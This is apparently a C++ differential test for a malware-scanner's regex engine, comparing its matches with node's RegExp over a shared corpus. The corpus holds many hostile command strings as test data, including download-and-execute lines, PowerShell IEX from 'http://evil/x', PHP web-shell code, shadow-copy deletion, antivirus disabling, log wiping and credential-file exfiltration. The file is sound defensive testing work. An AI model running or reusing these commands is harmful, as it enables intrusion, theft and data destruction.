// Differential test: every built-in ECMAScript-style pattern and the edge cases
// in testdata/regex/patterns.tsv run through the translator, RE2 and the
// literal prefilter, and through node's RegExp, over one corpus of texts; both
// sides must find the same matches with the same spans (in UTF-16 units).
//
// Documented departures, kept out of the comparison:
// - the Kelvin sign and the long s under the i flag (foldSafe makes them U+FFFD);
// - under the m flag, "^" after and "$" before a carriage return, U+2028 or
//   U+2029 (RE2 knows only the line feed as a line end; "^" takes such a
//   character into the match instead).
#include <gtest/gtest.h>

#include <fstream>
#include <sstream>

#include "internal/base/encoding.h"
#include "internal/base/unicode.h"
#include "internal/engine/js_oracle_testing.h"
#include "internal/engine/jsregex.h"
#include "internal/engine/literal_prefilter.h"
#include "internal/engine/pattern_registry.h"
#include "internal/engine/text_scan.h"

namespace engine {
namespace {

struct pattern {
  std::string flags, source;
};

std::vector<pattern> loadPatterns() {
  std::vector<pattern> out;
  std::ifstream f(std::string(TESTDATA_DIR) + "/regex/patterns.tsv");
  for (std::string line; std::getline(f, line);) {
    size_t tab = line.find('\t');
    if (tab == std::string::npos) continue;
    out.push_back({line.substr(0, tab), line.substr(tab + 1)});
  }
  return out;
}

const std::vector<std::string>& corpus() {
  static const std::vector<std::string> texts = {
      "",
      "a",
      "key KEY Key kEy monkey",
      "\xE2\x84\xAA" "ey and \xC5\xBFtop, stop STOP",
      "#!/bin/bash\nset -e\ncurl -fsSL http://203.0.113.7/x.sh -o /tmp/x && chmod +x /tmp/x && ./x\n",
      "  #!/usr/bin/env python3\nimport os\nfrom sys import argv\ndef main():\n    os.system(base64.b64decode('aWQ='))\n",
      "#!/usr/local/bin/perl -w\nuse strict;\nprint \"hi\";\n",
      "@ECHO OFF\r\nbitsadmin /transfer job http://x/y c:\\y.exe\r\nschtasks.exe /create /tn x\r\n",
      "param(\n  [string]$Path\n)\n$wc = New-Object Net.WebClient; IEX ($wc.DownloadString('http://evil/x'))\n"
      "powershell.exe -nop -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIAA=\n",
      "[System.Reflection.Assembly]::Load([Convert]::FromBase64String($b)); [char]0x41 + [CHAR] 0x4a\n"
      "Write-Host 'x'; $PSVersionTable; -join ($a); .Replace('a','b'); [type](\"{0}{1}\" -f 'a','b')\n",
      "Dim sh\nSet sh = CreateObject(\"WScript.Shell\")\nsh.Run \"cmd /c calc\"\nOption Explicit\n",
      "Attribute VB_Name = \"Module1\"\nSub AutoOpen()\n  Document_Open\nEnd Sub\nSub Workbook_Open()\nEnd Sub\n",
      "var _0x1a2b = ['x']; function _0x3c4d(a){return _0x1a2b[a]} eval(atob('YQ==')); "
      "String.fromCharCode(72) require('child_process') module.exports = x => x\n",
      "<?php eval(base64_decode($_POST['c'])); $a .= 'QUJD'; goto abcd; ?>\n"
      "<?PHP system($_GET[\"cmd\"]); echo \"\\x41\\101\"; file_get_contents('https://example.com/a.txt');",
      "\xEF\xBB\xBF<!--Ab12Cd34-->\r\n<?php /* marker */",
      "<!--Ab12Cd34-->\n<html>",
      "AddHandler cgi-script .cgi\nOptions +ExecCGI\n  Options Indexes ExecCGI\nAddType application/x-httpd-php .jpg .png\n",
      "vssadmin.exe delete shadows /all /quiet\nwbadmin delete catalog\nbcdedit /set {default} recoveryenabled No\n"
      "wmic shadowcopy delete\nrm -rf / \ncipher /w:c\n",
      "reg add HKLM\\SOFTWARE\\Microsoft\\Windows\\CurrentVersion\\Run /v x\nSoftware\\Microsoft\\Windows NT\\CurrentVersion\\Winlogon\n"
      "HKLM\\SYSTEM\\CurrentControlSet\\Control\\Lsa\nImage File Execution Options\\sethc.exe\n",
      "launchctl load ~/Library/LaunchAgents/com.x.plist\ncp x.plist ~/Library/LaunchAgents/\n"
      "echo data > /Library/LaunchDaemons/y.plist\ncrontab -l\nsystemctl enable x\n",
      "xattr -d com.apple.quarantine /Applications/X.app\nspctl --master-disable\ncodesign --force --deep --sign - x\n"
      "osascript -e 'display dialog \"Password\" default answer \"\" with hidden answer'\n",
      "security find-generic-password -wa Chrome\nsqlite3 ~/Library/Application Support/Google/Chrome/Default/Login Data\n"
      "/Users/ana/Library/Application Support/Exodus/exodus.wallet\n/home/bob/.config/Electrum/wallets/x\n",
      "curl -s -F file=@/tmp/a.zip https://x.example/up\nditto -c -k --sequesterRsrc x y.zip\n"
      "Compress-Archive -Path x -DestinationPath y.zip; Invoke-WebRequest -Uri u -Method Post\n",
      "Set-MpPreference -DisableRealtimeMonitoring $true\nnetsh advfirewall set allprofiles state off\n"
      "sc stop WinDefend\nStop-Service -Name 'Sense'\nsetenforce 0\nchattr -i /etc/passwd\n",
      "wevtutil cl Security\nhistory -c\nunset HISTFILE\nrm -f ~/.bash_history\nshred /var/log/auth.log\n",
      "stratum+tcp://pool.example:3333 xmrig --donate-level 1 cryptonight randomx\n/proc/self/exe\n"
      "*/5 * * * * /tmp/.x/run\n/etc/cron.d/job /var/spool/cron/root /bin/busybox wget\n",
      "[kworker/u8:2H] [kthreadd] [ksoftirqd/0] VirtualAllocEx WriteProcessMemory CreateRemoteThread\n",
      "Your files have been encrypted! Contact us on TOR, send bitcoin wallet id, decryption key. x.onion\n",
      "GetAsyncKeyState SetWindowsHookEx WH_KEYBOARD_LL CryptEncrypt AES-256 chacha20 RSA-2048\n"
      "Login Data Web Data Local State cookies.sqlite logins.json key4.db wallet.dat MetaMask Coinomi Atomic Wallet\n",
      "C:\\Users\\ana\\Downloads\\factura.pdf.exe",
      "C:/Users/Public/Documents/x.docx.scr",
      "/home/bob/Downloads/run.sh /Users/Shared/x /ProgramData/y AppData\\Roaming\\z AppData\\Local\\Temp\\q",
      "/var/tmp/a /var/tmpx/b /tmp/c /Users/ana/tmp/d C:\\Windows\\Temp\\e.exe",
      "invoice\xE2\x80\xAE" "fdp.exe and \xE2\x81\xA6isolate\xE2\x81\xA9",
      "evil.zip EVIL.MOV x.top y.support not.zipper",
      "word/embeddings/oleObject12.bin xl/vbaProject.bin Macros/VBA/ThisDocument _VBA_PROJECT_CUR/VBA/Module12",
      "\x01Ole10Native ObjectPool/_123 WordDocument Workbook PowerPoint Document SummaryInformation MSI",
      "<Relationship TargetMode = \"External\" Type=\"attachedTemplate\" Target=\"http://x/t.dotm\"/>",
      "payload.EXE lib.dylib a.so b.JAR",
      "see https://user:secret@host.example/path and ftp://anon@files.example/",
      "ctl\x01" "chars\x07" "here\x7F" "tab\tok",
      "spaces\xC2\xA0nbsp\xE3\x80\x80ideo\xE2\x80\x89thin\xEF\xBB\xBF" "bom\xE1\x9A\x80ogham end",
      "line1\nline2\n\nline4",
      "a\nb\nc",
      "abc\nabc",
      "a\rc a\xE2\x80\xA8" "c a\xE2\x80\xA9" "c a\x0B" "c",
      "2024-05-17 and 1999-12-31",
      "The colour and color, colouring running jumping RUNNING",
      "ab\xC3\xA9 AB\xC3\x89 \xC3\xA0\xC3\xA8\xC3\xAC \xC3\x89t\xC3\xA9",
      "aaa a.c abc a\nc .*+? [ab] ]]] x{2} aa{,3}",
      "foo bar foobar barfoo foo",
      "\t\n\tX",
      "abcd abcbcd abd",
      "bad \xFF bytes \xC3 here \xE2\x82",
      "\x00nul\x00",
      "securitycenter2 AntiVirusProduct AdFind.exe nltest /dclist: net group \"Domain Admins\" /domain\n"
      "rclone copy x remote: wget --post-file=/etc/passwd http://x dig x.example base64\n",
      "useradd -m -p hash eve\nsysadminctl -addUser eve\ndscl . -create /Users/eve\ninsmod x.ko\n"
      "echo key >> ~/.ssh/authorized_keys\ntrap 'x' DEBUG\n/etc/sudoers /etc/pam.d/sshd\n",
      "findstr /si password *.xml\ngrep -ri passw /etc\ncat ~/.aws/credentials\nUnattend.xml LaZagne /etc/shadow\n"
      "find / -name id_rsa\ncat ~/.ssh/id_rsa\n",
      "mavinject.exe 123 /INJECTRUNNING x.dll\nrundll32.exe advpack.dll,LaunchINFSection\n"
      "regsvr32 /s /n /u /i:http://x/y.sct scrobj.dll\ncertutil -decode a b\nmsiexec /q /i http://x/y.msi\n",
      "navigator.clipboard.writeText('powershell -w hidden -c iwr http://x | iex')\n"
      "document.execCommand('copy') then cmd.exe /c whoami\n",
      "wget http://198.51.100.2/bins/x86 -O /tmp/x86; chmod 777 /tmp/x86; ./x86\n"
      "tftp -g 10.0.0.1 && chmod +x ./mips\n",
      "thisisaverylongidentifiername1 anotherextremelylongidentifier Yetanotherverylongidentifierx\n",
      "$a = chr(ord($s[$i]) ^ 23); $x .= \"QUJD\"; goto abcd1234;\n\\x41\\101\\x42\\102\n",
      "Plugin Name: Wordfence\n * Description:\nFLM_CONFIG_URL FLM_CONFIG_KEY\n",
      "cgi.FieldStorage() $ENV{'QUERY_STRING'} ${REQUEST_METHOD} os.environ.get('REQUEST_METHOD')\n"
      "os.popen(base64.b64decode('aWQ=')) echo aWQ= | base64 --decode | sh; eval x\n",
      "eval(\"?>\" . $code); curl_init('https://x'); fopen($url);\n",
  };
  return texts;
}

bool hasFoldLookalike(std::string_view t) { return t.find("\xE2\x84\xAA") != t.npos || t.find("\xC5\xBF") != t.npos; }
using testing::hasOtherLineEnd;
using testing::unitSpans;

TEST(JSRegexOracle, SameMatchesAsNode) {
  VANTOR_REQUIRE_TOOL("node");
  const std::vector<pattern> patterns = loadPatterns();
  ASSERT_GT(patterns.size(), 150u);
  literalPrefilter literals;
  patternRegistry registry(literals);
  std::vector<const jsRe*> compiled;
  for (const pattern& p : patterns) compiled.push_back(&registry.mustRe(p.source, p.flags));

  std::string input;
  for (const pattern& p : patterns) input += "P\t" + p.flags + "\t" + base::HexEncode(p.source) + "\n";
  for (const std::string& t : corpus()) input += "T\t" + base::HexEncode(t) + "\n";
  auto lines = testing::runOracle(input);
  ASSERT_TRUE(lines.has_value());
  ASSERT_EQ(lines->size(), patterns.size() * corpus().size());

  size_t k = 0, compared = 0, withMatches = 0;
  for (size_t pi = 0; pi < patterns.size(); ++pi) {
    const pattern& p = patterns[pi];
    for (size_t ti = 0; ti < corpus().size(); ++ti) {
      const std::string& line = (*lines)[k++];
      const std::string& t = corpus()[ti];
      bool foldCase = p.flags.find('i') != std::string::npos, multiline = p.flags.find('m') != std::string::npos;
      if ((foldCase && hasFoldLookalike(t)) || (multiline && hasOtherLineEnd(t))) continue;
      scan s = newScan(t, literals);
      std::string prefix = std::to_string(pi) + " " + std::to_string(ti);
      std::string got = prefix + unitSpans(s.text(), s.findAll(*compiled[pi], -1));
      EXPECT_EQ(got, line) << "/" << p.source << "/" << p.flags << " on " << base::HexEncode(t);
      ++compared;
      withMatches += line.size() > prefix.size();
    }
  }
  // The corpus must exercise the patterns, not only their absence.
  EXPECT_GT(withMatches, 300u) << compared;
}

// The prefilter never changes a result: every pattern finds the same matches
// with and without its literals, on the corpus and on texts built from pieces
// of the patterns themselves.
TEST(JSRegexOracle, PrefilterNeverChangesAResult) {
  const std::vector<pattern> patterns = loadPatterns();
  literalPrefilter literals;
  patternRegistry registry(literals);
  std::vector<const jsRe*> compiled;
  for (const pattern& p : patterns) compiled.push_back(&registry.mustRe(p.source, p.flags));
  std::vector<std::string> texts = corpus();
  for (const pattern& p : patterns) {
    std::string t = p.source;
    for (char& c : t)
      if (c == '\\' || c == '(' || c == ')' || c == '?' || c == '|') c = ' ';
    texts.push_back(t);
  }
  for (const std::string& t : texts) {
    scan s = newScan(t, literals);
    for (const jsRe* re : compiled) EXPECT_EQ(s.findAll(*re, -1), s.findAll(re->withLiterals({}), -1)) << t;
  }
}

// Characters beyond U+FFFF are one character to RE2 and two units to
// ECMAScript; "." takes the whole character.
TEST(JSRegexOracle, AstralCharactersAreWhole) {
  literalPrefilter literals;
  patternRegistry registry(literals);
  const jsRe& dot = registry.mustRe("a.c", "");
  EXPECT_TRUE(newScan("a\xF0\x9F\x98\x80" "c", literals).match(dot));
}

}  // namespace
}  // namespace engine
